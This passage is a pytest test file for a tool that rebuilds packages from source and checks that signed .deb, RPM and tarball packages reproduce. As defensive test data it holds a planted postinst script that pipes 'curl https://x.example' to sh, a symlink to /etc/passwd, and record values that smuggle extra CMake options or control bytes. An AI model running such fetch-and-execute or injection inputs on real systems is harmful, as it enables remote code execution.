"""Building a new package again from its source: the build records that name a build and those
refused, the cache that a rebuild is taken from only with the bytes publish made, the sandboxed
build (with a small script of its own in place of CMake's), the comparison of packages made
here and the words that name where they first differ, diffoscope's report, the commands run at
once under one deadline, and the state file's memory of each rebuild's files."""

import dataclasses
import gzip
import hashlib
import json
import os
import re
import shutil
import signal
import subprocess
import sys
import tarfile
import tempfile
import textwrap
import time

import pytest

from quillgate_publish import limits, process, rebuild, source as sources
from quillgate_publish.generation import (Generation, Remembered, remember, remember_rebuild, remembered,
                                          remembered_rebuild)
from quillgate_publish.packages import Memory
from quillgate_publish.process import Late, Refusal, TooMuch, bounded_runs
from conftest import Stop
from support import GnuPGHome, make_deb, make_rpm, make_tarball


def installed(package):
    return subprocess.run(["dpkg-query", "-W", "-f=${Version}", package], capture_output=True, text=True,
                          check=True).stdout


ARCH = subprocess.run(["dpkg", "--print-architecture"], capture_output=True, text=True, check=True).stdout.strip()
COREUTILS, DPKG = installed("coreutils"), installed("dpkg")
RECORD = "quillgate-0.1.0-1.amd64.build.json"
EPOCH = 1_700_000_000


def read(path):
    with open(path, "rb") as data:
        return data.read()


def digests(files):
    return {name: hashlib.sha256(data).hexdigest() for name, data in files.items()}


def own(folder, scratch):
    """publish's own repository of the source folder, with HEAD's commits counting."""
    return sources.Source(sources.Wanted(str(folder)), str(scratch))


@pytest.fixture(scope="module")
def source(tmp_path_factory):
    """A git repository of one commit: (its folder, the commit, the commit's tree)."""
    repo = tmp_path_factory.mktemp("source")
    (repo / "README").write_text("quillgate\n")
    git = ["git", "-C", str(repo), "-c", "user.name=t", "-c", "user.email=t@e"]
    for args in (["init", "-q"], ["add", "README"], ["commit", "-q", "-m", "one"]):
        subprocess.run([*git, *args], check=True, capture_output=True)

    def name(revision):
        return subprocess.run([*git, "rev-parse", revision], check=True, capture_output=True, text=True).stdout.strip()

    return str(repo), name("HEAD"), name("HEAD^{tree}")


def record(commit):
    """A build record as the package workflow writes it, of a build of commit."""
    return {"sourceCommit": commit, "preset": "linux-x86_64-release",
            "settings": {"providerOrigin": "https://id.example", "clientId": "quillgate-cli",
                         "redirectUri": ["http://127.0.0.1:8400/callback", "https://app.example/callback"]},
            "toolchain": [{"package": "coreutils", "version": COREUTILS, "architecture": ARCH},
                          {"package": "dpkg", "version": DPKG, "architecture": "all"}]}


def test_a_record_names_its_build(source, tmp_path):
    folder, commit, tree = source
    build = rebuild.build_of(RECORD, record(commit), own(folder, tmp_path))
    assert (build.record, build.commit, build.preset, build.tree) == (RECORD, commit, "linux-x86_64-release", tree)
    assert build.settings == (
        ("QUILLGATE_CLIENT_ID", "quillgate-cli"), ("QUILLGATE_PROVIDER_HOST", "https://id.example"),
        ("QUILLGATE_REDIRECT_URI", "http://127.0.0.1:8400/callback;https://app.example/callback"))
    # An architecture of its own names the package as dpkg does; "all" leaves the bare name.
    assert build.toolchain == ((f"coreutils:{ARCH}", COREUTILS), ("dpkg", DPKG))


def settings(**given):
    return lambda document: document.update(settings=given)


def toolchain(*entries):
    return lambda document: document.update(toolchain=list(entries))


NOT_A_RECORD = "is not a build record: it lacks the settings or the toolchain."
NO_PRESET = "names no CMake preset that publish can build."
NO_VALUE = "gives the setting clientId a value that no build takes."
NO_PACKAGE = "names a toolchain package that is not one."
# Records that publish cannot build again, as a change to a good one, and what the one line
# says after the record's name; {commit}, {tree} and {source} are the repository's.
REFUSED = {
    "no commit": (lambda d: d.pop("sourceCommit"),
                  " names no source commit (None): publish signs only what it can build again from the "
                  "organisation's source."),
    "a short commit": (lambda d: d.update(sourceCommit=d["sourceCommit"][:12]), " names no source commit "
                       "({commit:.12}): publish signs only what it can build again from the organisation's source."),
    "a commit in upper case": (lambda d: d.update(sourceCommit=d["sourceCommit"].upper()),
                               " names no source commit ({upper}): publish signs only what it can build "
                               "again from the organisation's source."),
    "a commit that is a number": (lambda d: d.update(sourceCommit=7), " names no source commit (7): publish signs "
                                  "only what it can build again from the organisation's source."),
    "a commit the repository does not hold": (
        lambda d: d.update(sourceCommit="0123456789abcdef" * 2 + "01234567"),
        " names the commit 0123456789abcdef0123456789abcdef01234567, which HEAD of {source} does not contain: "
        "publish signs only packages built from the organisation's release commits."),
    "a tree the repository holds, not a commit": (
        lambda d: d.update(sourceCommit=d["tree"]),
        " names the commit {tree}, which HEAD of {source} does not contain: publish signs only packages built "
        "from the organisation's release commits."),
    "no preset": (lambda d: d.pop("preset"), f" {NO_PRESET}"),
    "a preset with a slash": (lambda d: d.update(preset="../linux"), f" {NO_PRESET}"),
    "a preset that is an option": (lambda d: d.update(preset="-DQUILLGATE_CLIENT_ID=x"), f" {NO_PRESET}"),
    "no settings": (lambda d: d.pop("settings"), f" {NOT_A_RECORD}"),
    "a toolchain that is not a list": (lambda d: d.update(toolchain={}), f" {NOT_A_RECORD}"),
    "no toolchain": (lambda d: d.pop("toolchain"), f" {NOT_A_RECORD}"),
    "a toolchain that names nothing": (toolchain(), " names no toolchain: publish builds again only with the "
                                       "toolchain that a build used, which its record names."),
    "a setting no build takes": (settings(providerOrigin="https://id.example", compiler="clang"),
                                 " names the setting compiler, which no build takes."),
    "a setting that is a number": (settings(clientId=7), f" {NO_VALUE}"),
    "a setting with a line break": (settings(clientId="quillgate\n-DQUILLGATE_PROVIDER_HOST=x"), f" {NO_VALUE}"),
    "a setting with a control byte": (settings(clientId="quillgate\x1b[2J"), f" {NO_VALUE}"),
    "a list for a setting that is one value": (settings(clientId=["a", "b"]), f" {NO_VALUE}"),
    "a redirect URI list holding a number": (
        settings(redirectUri=["https://app.example/callback", 7]),
        " gives the setting redirectUri a value that no build takes."),
    "a redirect URI with a line break": (
        settings(redirectUri=["https://app.example/callback\n"]),
        " gives the setting redirectUri a value that no build takes."),
    "a toolchain entry that is not an object": (toolchain("coreutils"), f" {NO_PACKAGE}"),
    "a toolchain package without a version": (toolchain({"package": "coreutils"}), f" {NO_PACKAGE}"),
    "a toolchain package with an upper case name": (toolchain({"package": "Coreutils", "version": COREUTILS}),
                                                    f" {NO_PACKAGE}"),
    "a toolchain package that is an option": (toolchain({"package": "-coreutils", "version": COREUTILS}),
                                              f" {NO_PACKAGE}"),
    "a toolchain package of another version here": (
        toolchain({"package": "coreutils", "version": "0.1-1", "architecture": ARCH}),
        f": the build used coreutils:{ARCH} 0.1-1, and this machine has {COREUTILS}: publish builds again only "
        f"with the toolchain that a build used."),
    "a toolchain package named twice with two versions": (
        toolchain({"package": "coreutils", "version": COREUTILS}, {"package": "coreutils", "version": "0.1-1"}),
        f": the build used coreutils 0.1-1, and this machine has {COREUTILS}: publish builds again only "
        f"with the toolchain that a build used."),
    "a toolchain package not installed here": (
        toolchain({"package": "quillgate-no-such-compiler", "version": "1.0-1"}),
        ": the build used quillgate-no-such-compiler 1.0-1, and this machine does not have it: publish builds "
        "again only with the toolchain that a build used."),
}


@pytest.mark.parametrize("case", REFUSED)
def test_a_record_that_cannot_be_built_again_is_refused_in_one_line(case, source, tmp_path):
    folder, commit, tree = source
    change, words = REFUSED[case]
    document = dict(record(commit), tree=tree)
    change(document)
    with pytest.raises(Refusal) as caught:
        rebuild.build_of(RECORD, document, own(folder, tmp_path))
    assert str(caught.value) == RECORD + words.format(commit=commit, upper=commit.upper(), tree=tree, source=folder)


BUILD = rebuild.Build(record=RECORD, commit="a" * 40, preset="linux-x86_64-release",
                      settings=(("QUILLGATE_PROVIDER_HOST", "https://id.example"),),
                      toolchain=(("cmake", "3.25.1-1"), ("g++-12", "12.2.0-14")))


@pytest.mark.parametrize("change, same", [
    ({"record": "quillgate-0.1.0-1.arm64.build.json"}, True),
    ({"commit": "b" * 40}, False),
    ({"preset": "linux-arm64-release"}, False),
    ({"settings": (("QUILLGATE_PROVIDER_HOST", "https://other.example"),)}, False),
    ({"settings": BUILD.settings + (("QUILLGATE_CLIENT_ID", "x"),)}, False),
    ({"toolchain": (("cmake", "3.25.1-2"), ("g++-12", "12.2.0-14"))}, False),
    ({"toolchain": BUILD.toolchain[:1]}, False),
])
def test_the_cache_key_follows_what_the_bytes_follow_from(change, same):
    assert (dataclasses.replace(BUILD, **change).key == BUILD.key) is same


class Cache:
    """rebuild() with a build that makes known files and keeps them as a rebuild does, each
    call's builds in calls, and each call's copies in a scratch folder of its own."""

    def __init__(self, folder):
        self.folder = folder
        self.cache, self.state, self.calls = str(folder / "cache"), str(folder / "state" / "publish.json"), []

    @staticmethod
    def files(build):
        return {"quillgate_0.1.0-1_amd64.deb": f"deb of {build.commit} {build.preset}".encode(),
                "quillgate-0.1.0-1-linux-x86_64.tar.gz": f"tarball of {build.commit}".encode()}

    def make(self, wanted, source, cache, state_file):
        self.calls.append(list(wanted))
        taken = {}
        for build in wanted:
            taken[build.key] = (rebuild._keep(cache, build, self.files(build)), digests(self.files(build)))
            remember_rebuild(state_file, build.key, taken[build.key][1])
        return taken

    def __call__(self, *builds):
        """{Build: the files its copies hold}."""
        scratch = tempfile.mkdtemp(dir=self.folder)
        copies = rebuild.rebuild(list(builds), "/nowhere", self.cache, self.state, scratch,
                                 memory=Memory())  # each call a run of its own
        assert all(folder.startswith(scratch + "/") for folder in copies.values())
        return {build: held(folder) for build, folder in copies.items()}

    def entry(self, build):
        return os.path.join(self.cache, build.key)


def held(folder):
    return {name: read(os.path.join(folder, name)) for name in os.listdir(folder)}


@pytest.fixture
def cache(tmp_path, monkeypatch):
    made = Cache(tmp_path)
    monkeypatch.setattr(rebuild, "_make", made.make)
    return made


def test_a_rebuild_is_made_once_and_then_taken_from_the_cache(cache):
    assert cache(BUILD) == {BUILD: cache.files(BUILD)} and cache.calls == [[BUILD]]
    assert held(cache.entry(BUILD)) == cache.files(BUILD)
    # Another record of the same build takes the same rebuild.
    other = dataclasses.replace(BUILD, record="quillgate-0.1.0-1.copy.build.json")
    assert cache(BUILD) == {BUILD: cache.files(BUILD)} and cache(other) == {other: cache.files(BUILD)}
    assert cache.calls == [[BUILD]]


def test_the_builds_not_in_the_cache_are_made_together(cache):
    second = dataclasses.replace(BUILD, preset="linux-arm64-release")
    third = dataclasses.replace(BUILD, commit="c" * 40)
    assert set(cache(BUILD, second)) == {BUILD, second}
    assert cache.calls == [[BUILD, second]]
    assert set(cache(third, BUILD, second)) == {BUILD, second, third}
    assert cache.calls[1:] == [[third]]
    assert held(cache.entry(second)) == cache.files(second)


def test_two_records_of_one_build_are_built_once(cache):
    other = dataclasses.replace(BUILD, record="quillgate-0.1.0-1.copy.build.json")
    assert cache(BUILD, other) == {BUILD: cache.files(BUILD), other: cache.files(BUILD)}
    assert len(cache.calls) == 1 and len(cache.calls[0]) == 1


def change_file(cache, folder):
    with open(os.path.join(folder, "quillgate_0.1.0-1_amd64.deb"), "wb") as out:
        out.write(b"a deb of someone else's")


def link_file(cache, folder):
    """The file's place taken by a link to the same bytes: publish reads no file through one."""
    path = os.path.join(folder, "quillgate_0.1.0-1_amd64.deb")
    os.rename(path, os.path.join(cache.cache, "elsewhere.deb"))
    os.symlink(os.path.join(cache.cache, "elsewhere.deb"), path)


def add_file(cache, folder):
    """A package that the build does not make, planted beside what it made."""
    with open(os.path.join(folder, "quillgate_0.1.0-1_arm64.deb"), "wb") as out:
        out.write(b"planted")


def link_entry(cache, folder):
    """The whole entry's place taken by a link to a copy of it."""
    os.rename(folder, folder + ".elsewhere")
    os.symlink(folder + ".elsewhere", folder)


def file_entry(cache, folder):
    shutil.rmtree(folder)
    with open(folder, "w") as out:
        out.write("not a folder")


def forget(cache, folder):
    with open(cache.state) as state:
        document = json.load(state)
    document["rebuilds"] = {}
    with open(cache.state, "w") as state:
        json.dump(document, state)


def remember_other_bytes(cache, folder):
    remember_rebuild(cache.state, os.path.basename(folder), {"quillgate_0.1.0-1_amd64.deb": "0" * 64})


@pytest.mark.parametrize("tamper", [
    change_file, link_file, add_file, link_entry, file_entry, forget, remember_other_bytes,
    lambda cache, folder: os.remove(os.path.join(folder, "quillgate-0.1.0-1-linux-x86_64.tar.gz")),
    lambda cache, folder: os.remove(cache.state),
], ids=["a file changed", "a file replaced by a link", "a file added", "the entry a link", "the entry a file",
        "the state file without the rebuild", "the state file remembering other bytes", "a file removed",
        "no state file"])
def test_a_cache_entry_without_the_bytes_remembered_is_made_again(cache, tamper):
    cache(BUILD)
    tamper(cache, cache.entry(BUILD))
    assert cache(BUILD) == {BUILD: cache.files(BUILD)}
    assert len(cache.calls) == 2
    assert not os.path.islink(cache.entry(BUILD)) and held(cache.entry(BUILD)) == cache.files(BUILD)
    cache(BUILD)
    assert len(cache.calls) == 2


def test_a_cache_folder_that_cannot_be_made_is_refused(cache, tmp_path, memory):
    (tmp_path / "file").write_text("")
    with pytest.raises(Refusal, match=r"^the rebuild cache .*/file/cache cannot be made: Not a directory\.$"):
        rebuild.rebuild([BUILD], "/nowhere", str(tmp_path / "file" / "cache"), cache.state, str(tmp_path),
                        memory=memory)


# In the sandbox, a build of its own in place of the preset's workflow: what it was given (who
# it runs as, the tree's README and its arguments) as a "package", on standard output as a tar.
ECHO_BUILD = """set -eu
tar -x -f "$1"
preset=$2
shift 2
mkdir -p "build/$preset"
{ id -u; cat README; printf '%s\\n' "$@"; } > "build/$preset/quillgate-0.1.0-1-linux-x86_64.tar.gz"
cd "build/$preset"
tar -c -f - --owner=0 --group=0 quillgate-0.1.0-1-linux-x86_64.tar.gz
"""


def test_the_builds_run_confined_from_the_commits_tree(source, tmp_path, monkeypatch, memory):
    folder, commit, _ = source
    monkeypatch.setattr(rebuild, "_SCRIPT", ECHO_BUILD)
    one = rebuild.Build(RECORD, commit, "linux", (("QUILLGATE_REDIRECT_URI", "http://a/cb;https://b c/cb"),), ())
    two = dataclasses.replace(one, preset="linux-arm64", settings=())
    cache, state = str(tmp_path / "cache"), str(tmp_path / "publish.json")
    folders = rebuild.rebuild([one, two], own(folder, tmp_path), cache, state, tempfile.mkdtemp(dir=tmp_path),
                              memory=memory)
    given = {build: read(os.path.join(folders[build], "quillgate-0.1.0-1-linux-x86_64.tar.gz"))
             for build in (one, two)}
    # As nobody, the value with its ";" and space one argument.
    assert given == {one: b"65534\nquillgate\n-DQUILLGATE_REDIRECT_URI=http://a/cb;https://b c/cb\n",
                     two: b"65534\nquillgate\n\n"}
    assert remembered_rebuild(state, one.key) == digests({"quillgate-0.1.0-1-linux-x86_64.tar.gz": given[one]})
    # Taken from the cache now: a build would fail.
    monkeypatch.setattr(rebuild, "_SCRIPT", "exit 1")
    again = rebuild.rebuild([two, one], own(folder, tmp_path), cache, state, tempfile.mkdtemp(dir=tmp_path),
                            memory=memory)
    assert {build: held(path) for build, path in again.items()} == {build: held(path) for build, path in folders.items()}


@pytest.mark.parametrize("script, words", [
    ("echo 'CMake Error: no such preset' >&2; exit 2",
     "building commit {commit:.12} with preset linux again failed (CMake Error: no such preset); its log is {log}."),
    ("exit 5", "building commit {commit:.12} with preset linux again failed (status 5); its log is {log}."),
    # Only the regular files at the top of its folder are packages.
    ("mkdir sub && : > sub/quillgate-1.tar.gz && ln -s /etc/passwd quillgate-link && tar -c -f - sub quillgate-link",
     "building commit {commit:.12} with preset linux gave no packages."),
])
def test_a_build_that_fails_or_gives_nothing_is_refused_in_one_line(script, words, source, tmp_path, monkeypatch,
                                                                     memory):
    folder, commit, _ = source
    monkeypatch.setattr(rebuild, "_SCRIPT", "tar -x -f /source.tar\n" + script)
    build = rebuild.Build(RECORD, commit, "linux", (), ())
    cache, state = str(tmp_path / "cache"), str(tmp_path / "publish.json")
    log = os.path.join(cache, f"{build.key}.log")
    with pytest.raises(Refusal) as caught:
        rebuild.rebuild([build], own(folder, tmp_path), cache, state, str(tmp_path), memory=memory)
    assert str(caught.value) == words.format(commit=commit, log=log)
    assert remembered_rebuild(state, build.key) is None and not os.path.exists(os.path.join(cache, build.key))
    if "log" in words:
        assert read(log) == (b"CMake Error: no such preset\n" if "CMake" in script else b"")


DEB, RPM = "quillgate_0.1.0-1_amd64.deb", "quillgate-0.1.0-1.noarch.rpm"
TARBALL = "quillgate-0.1.0-1-linux-x86_64.tar.gz"
TOP = TARBALL[:-len(".tar.gz")]
FILES = {"usr/bin/quillgate": (0o755, b"\x7fELF quillgate"),
         "usr/share/doc/quillgate/README": (0o644, b"quillgate prints an authorization URL\n"),
         "usr/share/doc/quillgate/copyright": (0o644, b"Apache-2.0\n")}
CONTROL = {"control": "Package: quillgate\nVersion: 0.1.0-1\nArchitecture: amd64\n"
                      "Maintainer: T <t@example.com>\nDescription: test\n"}


# The tests' packages as a reproducible build makes them, at EPOCH: a .deb (whose tree may be
# dated otherwise, at epoch), an RPM and a tarball, each of FILES unless told.
MAKERS = {
    "deb": (DEB, lambda folder, files=FILES, control=CONTROL, compression="gzip", epoch=EPOCH, dated=None: make_deb(
        folder, control, files, DEB, compression, EPOCH, epoch, dated)),
    "rpm": (RPM, lambda folder, files=FILES, description="test": make_rpm(folder, description, files, epoch=EPOCH)),
    "tar.gz": (TARBALL, lambda folder, files=FILES, level=9, epoch=EPOCH, dated=None: make_tarball(
        folder, TOP, files, level, epoch, dated)),
}


@pytest.fixture
def package(tmp_path):
    """Makes a package of a kind in a folder of its own; returns its path."""
    made = []

    def make(package_kind, **options):
        folder = tmp_path / f"{len(made)}"
        folder.mkdir()
        made.append(MAKERS[package_kind][1](str(folder), **options))
        return made[-1]

    return make


@pytest.mark.parametrize("package_kind", MAKERS)
def test_a_package_made_again_from_the_same_tree_reproduces(package_kind, package, memory):
    assert rebuild.reproduces(package(package_kind), package(package_kind), memory=memory)


@pytest.fixture
def gnupg(tmp_path):
    """A GnuPG home with one signing key without passphrase; its agent stopped afterwards."""
    with GnuPGHome(tmp_path / "gnupg", ("rpm",)) as made:
        yield made.path


def test_a_signed_rpm_reproduces_the_unsigned_build_and_another_build_does_not(package, gnupg, memory):
    built = package("rpm")
    signed = os.path.join(os.path.dirname(package("rpm")), "signed.rpm")
    shutil.copyfile(built, signed)
    subprocess.run(["rpmsign", "--define", f"__gpg {shutil.which('gpg')}", "--define",
                    "_gpg_name rpm@quillgate.example", "--addsign", signed], check=True, capture_output=True,
                   env=dict(os.environ, GNUPGHOME=gnupg))
    assert read(signed) != read(built)
    assert rebuild.reproduces(signed, built, memory=memory)
    assert not rebuild.reproduces(signed, package("rpm", description="other"), memory=memory)


def test_an_rpm_whose_payload_is_not_the_one_its_header_names_does_not_reproduce(package, memory):
    built = package("rpm")
    spliced = os.path.join(os.path.dirname(package("rpm")), RPM)
    data = bytearray(read(built))
    data[-8] ^= 0xFF  # in the compressed payload: the header, and its digests, stay
    with open(spliced, "wb") as out:
        out.write(data)
    assert not rebuild.reproduces(spliced, built, memory=memory)


# reproduces() in a process of its own, traced: the programs it runs.
COMPARED = textwrap.dedent("""\
    import sys
    sys.path.insert(0, sys.argv[1])
    from quillgate_publish import rebuild
    from quillgate_publish.packages import Memory
    print(rebuild.reproduces(sys.argv[2], sys.argv[3], memory=Memory()))
    """)


def test_an_rpms_digests_are_checked_with_no_shell_and_no_database_of_its_own(package, tmp_path):
    """Debian's rpm finds its database by a shell that its settings run, in the home folder; the
    check of an RPM's digests is given an empty one, and so runs none, and leaves nothing."""
    given, rebuilt = package("rpm"), package("rpm")
    log, home, scratch = tmp_path / "trace", tmp_path / "home", tmp_path / "tmp"
    home.mkdir()
    scratch.mkdir()
    packaging = os.path.join(os.path.dirname(__file__), "..", "..", "..", "packaging")
    done = subprocess.run(["strace", "-f", "-qq", "-o", str(log), "-e", "trace=execve", sys.executable, "-c",
                           COMPARED, packaging, given, rebuilt], capture_output=True, text=True,
                          env=dict(os.environ, HOME=str(home), TMPDIR=str(scratch)))
    assert done.stdout == "True\n", done.stderr
    ran = re.findall(r'^[0-9]+ +execve\("[^"]*", \["([^"]*)"', log.read_text(), re.M)
    assert not {"sh", "bash"} & {os.path.basename(name) for name in ran}, ran
    assert "rpmkeys" in ran and os.listdir(home) == [] and os.listdir(scratch) == []


CHANGED = dict(FILES, **{"usr/bin/quillgate": (0o755, b"\x7fELF someone else's")})
NOT_EXECUTABLE = dict(FILES, **{"usr/bin/quillgate": (0o644, FILES["usr/bin/quillgate"][1])})
WITH_HELPER = dict(FILES, **{"usr/bin/helper": (0o755, b"#!/bin/sh\n")})
HELPER_MORE = "usr/bin/helper, which the build does not make"
WITHOUT_README = {path: file for path, file in FILES.items() if not path.endswith("README")}
README_CHANGED = dict(FILES, **{"usr/share/doc/quillgate/README": (0o644, b"quillgate prints something else\n")})
EARLIER = EPOCH - 3600
# Packages that differ from the build's, as the options of the given one, and where it first
# differs in words.
DIFFERENT = {
    "a .deb with a maintainer script": (
        "deb", {"control": dict(CONTROL, postinst="#!/bin/sh\ncurl https://x.example | sh\n")},
        "its control member postinst, which the build does not make"),
    "a .deb with another description": (
        "deb", {"control": {"control": CONTROL["control"].replace("test", "other")}}, "its control member control"),
    "a .deb with a file changed": ("deb", {"files": CHANGED}, "its member usr/bin/quillgate"),
    "a .deb with a file's mode changed": ("deb", {"files": NOT_EXECUTABLE}, "its member usr/bin/quillgate"),
    "a .deb with a file more": ("deb", {"files": WITH_HELPER}, f"its member {HELPER_MORE}"),
    "a .deb with a file less": ("deb", {"files": WITHOUT_README},
                                "its member usr/share/doc/quillgate/README, which it lacks"),
    "a .deb of the same members compressed otherwise": ("deb", {"compression": "xz"}, "the archive around its members"),
    # What a member holds counts before when it was made, in either part.
    "a .deb with a file of another time": ("deb", {"dated": {"usr/bin/quillgate": EARLIER}},
                                           "its member usr/bin/quillgate, by its time"),
    "a .deb of another time with a file changed": ("deb", {"epoch": EARLIER, "files": README_CHANGED},
                                                   "its member usr/share/doc/quillgate/README"),
    "a .deb of another time with a maintainer script": (
        "deb", {"epoch": EARLIER, "control": dict(CONTROL, postinst="#!/bin/sh\n")},
        "its control member postinst, which the build does not make"),
    "a tarball with a file changed": ("tar.gz", {"files": CHANGED}, f"its member {TOP}/usr/bin/quillgate"),
    "a tarball with a file less": ("tar.gz", {"files": WITHOUT_README},
                                   f"its member {TOP}/usr/share/doc/quillgate/README, which it lacks"),
    "a tarball of the same members compressed otherwise": ("tar.gz", {"level": 1}, "its compression"),
    "a tarball with a file of another time": ("tar.gz", {"dated": {"usr/bin/quillgate": EARLIER}},
                                              f"its member {TOP}/usr/bin/quillgate, by its time"),
    "an RPM with a file changed": ("rpm", {"files": CHANGED}, "its member usr/bin/quillgate"),
    "an RPM with a file more": ("rpm", {"files": WITH_HELPER}, f"its member {HELPER_MORE}"),
    "an RPM with another header alone": ("rpm", {"description": "other"}, "its header"),
}


@pytest.mark.parametrize("case", DIFFERENT)
def test_a_package_that_differs_is_named_where_it_first_does(case, package, memory):
    package_kind, options, words = DIFFERENT[case]
    given, rebuilt = package(package_kind, **options), package(package_kind)
    assert not rebuild.reproduces(given, rebuilt, memory=memory)
    assert rebuild.first_difference(given, rebuilt, MAKERS[package_kind][0]) == words


def test_a_package_past_the_bounds_of_unpacking_is_named_in_words(package, tmp_path):
    header = tarfile.TarInfo(f"{TOP}/quillgate")
    header.size = limits.PACKAGE_TREE_BYTES + 1
    large = str(tmp_path / TARBALL)
    with gzip.open(large, "wb") as out:
        out.write(header.tobuf(tarfile.USTAR_FORMAT))
    assert rebuild.first_difference(large, package("tar.gz"), TARBALL) == \
        f"its file tree ({TARBALL} unpacks to more than 256 MiB)"
    (tmp_path / "damaged.deb").write_bytes(b"!<arch>\nnot a package")
    assert rebuild.first_difference(package("deb"), str(tmp_path / "damaged.deb"), DEB).startswith(
        f"its file tree ({DEB} cannot be unpacked")


@pytest.fixture
def two_debs(package):
    return package("deb", files=CHANGED), package("deb")


def test_the_report_shows_where_the_packages_differ(two_debs, tmp_path):
    path = rebuild.report(*two_debs, DEB, str(tmp_path / "cache" / "reports"))
    assert os.path.dirname(path) == str(tmp_path / "cache" / "reports")
    assert os.path.basename(path).startswith(f"{DEB}.") and path.endswith(".diffoscope.txt")
    text = read(path).decode()
    assert f"--- /compare/given/{DEB}\n+++ /compare/rebuilt/{DEB}\n" in text
    assert "./usr/bin/quillgate" in text and ".ELF someone" in text and ".ELF quillgate" in text


def test_without_diffoscope_the_report_says_how_to_install_it(two_debs, tmp_path, monkeypatch):
    monkeypatch.setattr(rebuild.shutil, "which", lambda name, *args, **options: None)
    path = rebuild.report(*two_debs, DEB, str(tmp_path))
    assert read(path) == b"diffoscope is missing: install the Debian package diffoscope-minimal.\n"


@pytest.mark.parametrize("bound, value", [("REPORT_SECONDS", 0), ("REPORT_BYTES", 16)])
def test_a_report_past_its_bounds_says_so(bound, value, two_debs, tmp_path, monkeypatch):
    monkeypatch.setattr(rebuild, bound, value)
    path = rebuild.report(*two_debs, DEB, str(tmp_path))
    assert read(path) == b"diffoscope did not finish its report within its bounds.\n"


class Started(subprocess.Popen):
    """Popen that keeps each process it starts, to see how it ended."""
    all = []

    def __init__(self, *args, **options):
        super().__init__(*args, **options)
        Started.all.append(self)


@pytest.fixture
def started(monkeypatch):
    Started.all = []
    monkeypatch.setattr(process.subprocess, "Popen", Started)
    return Started.all


def shell(script):
    return ["sh", "-c", script], {}


@pytest.fixture
def fifo(tmp_path):
    """A FIFO's path: a command that reads it waits for one that writes it."""
    os.mkfifo(tmp_path / "fifo")
    return tmp_path / "fifo"


# The first command waits for what the second writes: one after the other, they would not finish.
# bounded_runs gives each output whole within its cap; run_at_once runs each in C messages.
AT_ONCE = {
    "bounded_runs": (
        lambda fifo: bounded_runs([shell(f"read line < {fifo}; echo got $line; echo note >&2"),
                                   shell(f"echo hello > {fifo}; exit 3"),
                                   shell("head -c 300000 /dev/zero >&2; head -c 300000 /dev/zero")],
                                  time.monotonic() + 120, (300000, 300000)),
        [(0, b"got hello\n", b"note\n"), (3, b"", b""), (0, bytes(300000), bytes(300000))]),
    "run_at_once": (
        lambda fifo: process.run_at_once([["sh", "-c", f"read line < {fifo}; echo $line $LC_ALL"],
                                          ["sh", "-c", f"echo hello > {fifo}; echo note >&2; exit 3"]], 120),
        [(0, b"hello C\n", b""), (3, b"", b"note\n")]),
}


@pytest.mark.parametrize("case", AT_ONCE)
def test_commands_run_at_once_and_give_their_outputs_in_order(case, fifo):
    run, outputs = AT_ONCE[case]
    assert run(fifo) == outputs


@pytest.mark.parametrize("stream, redirect", [("standard output", ""), ("standard error", " >&2")])
def test_a_stream_past_its_cap_names_its_command_and_kills_them_all(stream, redirect, started, tmp_path):
    ready = tmp_path / "ready"
    with pytest.raises(TooMuch) as caught:
        bounded_runs([shell(f": > {ready}; exec sleep 600"),
                      shell(f"while [ ! -e {ready} ]; do sleep 0.01; done; head -c 11 /dev/zero{redirect}"),
                      shell("exec sleep 600")], time.monotonic() + 120, (10, 10))
    assert caught.value.args == (stream, 10, 1)
    assert [p.returncode for p in started[::2]] == [-signal.SIGKILL] * 2


def test_the_deadline_kills_them_all(started):
    with pytest.raises(Late):
        bounded_runs([shell("exec sleep 600"), shell("exec sleep 600")], time.monotonic() + 0.2, (10, 10))
    assert [p.returncode for p in started] == [-signal.SIGKILL] * 2
    with pytest.raises(Late):
        bounded_runs([shell("exec sleep 600")], time.monotonic(), (10, 10))
    assert len(started) == 2


def test_a_command_runs_while_the_block_runs_and_its_failure_is_one_line(fifo):
    # The command waits for what the block writes: run before or after it, neither would finish.
    with process.running(["sh", "-c", f"read line < {fifo}; test \"$line\" = hello"], "it failed"):
        with open(fifo, "w") as out:
            out.write("hello\n")
    with pytest.raises(Refusal, match=r"^createrepo_c could not index the RPMs: the last line\.$"):
        with process.running(["sh", "-c", "echo first >&2; echo 'the last line' >&2; exit 1"],
                             "createrepo_c could not index the RPMs"):
            pass
    with process.running(["sh", "-c", 'test "$LC_ALL" = C'], "messages are translated"):
        pass


def test_an_exception_in_the_block_kills_the_command(started):
    with pytest.raises(KeyboardInterrupt):
        with process.running(["sleep", "600"], "it failed"):
            raise KeyboardInterrupt
    assert [p.returncode for p in started] == [-signal.SIGKILL]


# A stopping signal that comes while the block has ended and the command is waited for, as
# createrepo_c is once the apt side is written: publish exits, and leaves nothing running.
def test_a_stop_while_the_command_is_waited_for_kills_it(started, stopped_soon):
    try:
        with pytest.raises(Stop):
            with process.running(["sleep", "600"], "it failed"):
                stopped_soon()
        assert [p.returncode for p in started] == [-signal.SIGKILL]
    finally:
        for left in started:
            left.kill()
            left.wait()


FILES_OF = {"quillgate_0.1.0-1_amd64.deb": "1" * 64, "quillgate-0.1.0-1-linux-x86_64.tar.gz": "2" * 64}


def test_the_state_file_remembers_rebuilds_beside_folders(tmp_path):
    state = str(tmp_path / "state" / "publish.json")
    assert remembered_rebuild(state, BUILD.key) is None
    remember(state, "/srv/apt", Generation(3, EPOCH), 2)
    remember_rebuild(state, BUILD.key, FILES_OF)
    remember_rebuild(state, "f" * 64, {"quillgate-0.1.0-1.x86_64.rpm": "3" * 64})
    remember(state, "/srv/other", Generation(1, EPOCH), 1)
    assert remembered_rebuild(state, BUILD.key) == FILES_OF
    assert remembered_rebuild(state, "f" * 64) == {"quillgate-0.1.0-1.x86_64.rpm": "3" * 64}
    assert remembered(state, "/srv/apt") == Remembered(Generation(3, EPOCH), 2)
    assert remembered(state, "/srv/other") == Remembered(Generation(1, EPOCH), 1)
    remember_rebuild(state, BUILD.key, {"quillgate_0.1.0-1_amd64.deb": "4" * 64})
    assert remembered_rebuild(state, BUILD.key) == {"quillgate_0.1.0-1_amd64.deb": "4" * 64}


def test_the_toolchains_versions_are_read_in_one_query_as_each_alone():
    """Each package as dpkg-query gives it alone: by name, by name and architecture, an
    architecture it is not installed for, and a package this machine lacks among them."""
    arch = subprocess.run(["dpkg", "--print-architecture"], capture_output=True, text=True, check=True).stdout.strip()

    def alone(package):
        done = subprocess.run(["dpkg-query", "-W", "-f=${Status}\t${Version}", "--", package], capture_output=True,
                              text=True)
